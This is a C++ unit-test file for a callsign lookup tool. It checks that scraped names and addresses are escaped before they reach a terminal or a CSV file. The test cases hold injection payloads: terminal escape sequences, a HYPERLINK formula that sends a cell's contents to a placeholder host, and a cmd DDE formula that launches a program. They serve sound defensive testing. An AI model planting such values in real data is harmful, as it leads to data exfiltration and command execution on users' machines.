// The printed forms of one record: what a terminal and a spreadsheet make
// of scraped values that try to act on them.
#include "apps/korvex-lookup/result.hpp"

#include <gtest/gtest.h>

#include <string>

namespace korvex::lookup {
namespace {

struct TextCase {
    const char* name;
    Text naam;          // as scraped (Windows-1252)
    std::string shown;  // the "Naam" line's value, UTF-8
    friend void PrintTo(const TextCase& c, std::ostream* os) { *os << c.name; }
};

class TextFormat : public ::testing::TestWithParam<TextCase> {};

TEST_P(TextFormat, ShowsControlCharactersEscaped) {
    LookupResult r;
    r.invoer = "PA3XYZ";
    r.lblNaam2 = GetParam().naam;
    EXPECT_EQ(ToText(r), "== PA3XYZ ==\nNaam              " + GetParam().shown + "\n\n");
}

INSTANTIATE_TEST_SUITE_P(Values, TextFormat,
                         ::testing::Values(TextCase{"RetitleAndClear", "\x1B]0;title\a\x1B[2J",
                                                    "\\x1B]0;title\\x07\\x1B[2J"},
                                           TextCase{"CarriageReturnOverwrites", "Jan\rPiet", "Jan\\x0DPiet"},
                                           TextCase{"LineFeedAddsALine", "Jan\nRoepnaam          PA0EVIL",
                                                    "Jan\\x0ARoepnaam          PA0EVIL"},
                                           TextCase{"TabAndNul", std::string("a\tb\0c", 5), "a\\x09b\\x00c"},
                                           TextCase{"Delete", "a\x7F", "a\\x7F"},
                                           // The bytes without a Windows-1252 character become the C1 controls
                                           // of the same number; 0x9D is the operating-system command.
                                           TextCase{"C1Controls",
                                                    "\x9D"
                                                    "0;x\a \x81\x8D\x8F\x90",
                                                    "\\x9D0;x\\x07 \\x81\\x8D\\x8F\\x90"},
                                           TextCase{"LettersStayAsTheyAre", "Jos\xE9 M\xFCller \x80 \x9B",
                                                    "Jos\xC3\xA9 M\xC3\xBCller \xE2\x82\xAC \xE2\x80\xBA"}),
                         [](const auto& info) { return std::string(info.param.name); });

TEST(TextFormat, EscapesEveryLineAndTheArgument) {
    LookupResult r;
    r.invoer = "PA3\x1B[2J";
    r.lblAdres2 = "\x1B[1A";
    r.Frame3 = "\a";
    r.berichten = {"\r"};
    EXPECT_EQ(ToText(r),
              "== PA3\\x1B[2J ==\n"
              "Adres             \\x1B[1A\n"
              "Melding VERON     \\x07\n"
              "Bericht           \\x0D\n\n");
}

struct CsvCase {
    const char* name;
    Text adres;        // as scraped (Windows-1252)
    std::string cell;  // the Adres cell as written, UTF-8
    friend void PrintTo(const CsvCase& c, std::ostream* os) { *os << c.name; }
};

class CsvFormat : public ::testing::TestWithParam<CsvCase> {};

// The row has the Adres cell fourth, behind invoer, Roepnaam and Naam.
TEST_P(CsvFormat, NeutralisesCellsASpreadsheetWouldRun) {
    LookupResult r;
    r.invoer = "PA3XYZ";
    r.lblAdres2 = GetParam().adres;
    EXPECT_EQ(ToCsvRow(r), "PA3XYZ,,," + GetParam().cell + ",,,,,,,,,,,,,,,\r\n");
}

INSTANTIATE_TEST_SUITE_P(
    Cells, CsvFormat,
    ::testing::Values(CsvCase{"Hyperlink", "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
                              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
                      CsvCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
                      CsvCase{"Minus", "-2+3", "'-2+3"}, CsvCase{"At", "@SUM(A1)", "'@SUM(A1)"},
                      CsvCase{"Tab", "\t=1", "'\\x09=1"}, CsvCase{"CarriageReturn", "\r=1", "'\\x0D=1"},
                      // Control characters as \xHH, as in the text form (C1 ones too).
                      CsvCase{"Controls", "a\x1B[2Jb\a\r\nc\x81\x7F", "a\\x1B[2Jb\\x07\\x0D\\x0Ac\\x81\\x7F"},
                      CsvCase{"EqualsInside", "a=b", "a=b"}, CsvCase{"Street", "Kerkstraat 12", "Kerkstraat 12"},
                      CsvCase{"Apostrophe", "'t Hofje 12", "'t Hofje 12"}, CsvCase{"Empty", "", ""}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(CsvFormat, NeutralisesEveryColumnButNotTheHeader) {
    LookupResult r;
    r.invoer = "=1";
    r.lblTelefoon2 = "+31 20 1234567";
    r.lblVoortgang = "@x";
    EXPECT_EQ(ToCsvRow(r), "'=1,,,,,,,'+31 20 1234567,,,,,,,,,,,'@x\r\n");
    EXPECT_EQ(CsvHeader().substr(0, 16), "invoer,Roepnaam,");
}

}  // namespace
}  // namespace korvex::lookup
